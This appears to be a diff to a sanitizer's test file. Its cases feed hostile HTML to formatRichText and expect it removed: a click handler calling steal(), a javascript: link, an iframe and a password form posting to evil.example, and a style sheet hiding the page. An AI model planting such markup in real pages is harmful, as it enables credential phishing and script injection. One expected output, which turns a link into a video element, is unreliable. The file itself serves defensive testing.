@@ -29,6 +29,8 @@ export function formatRichTextCases(): void {
       ['an event handler on a paragraph', `<p onclick="steal()" style="color:red;">段落</p>`, `<p style="color:red;">段落</p>`],
       ['a script address behind a link', `<a href="javascript:alert(1)">看</a>`, `<video>看</video>`],
       ['a frame', `<iframe src="https://evil.example"></iframe>段落`, `段落`],
+      ['a style sheet, which would restyle the whole app', `<style>body{display:none}</style><p>公告</p>`, `<p>公告</p>`],
+      ['a form asking for a password', `<form action="https://evil.example/p"><input type="password" name="pw"><button>登录</button></form><p>公告</p>`, `<p>公告</p>`],
     ])('removes %s from what is shown', (_, input, output) => {
       expect(formatRichText(input)).toBe(output)
     })
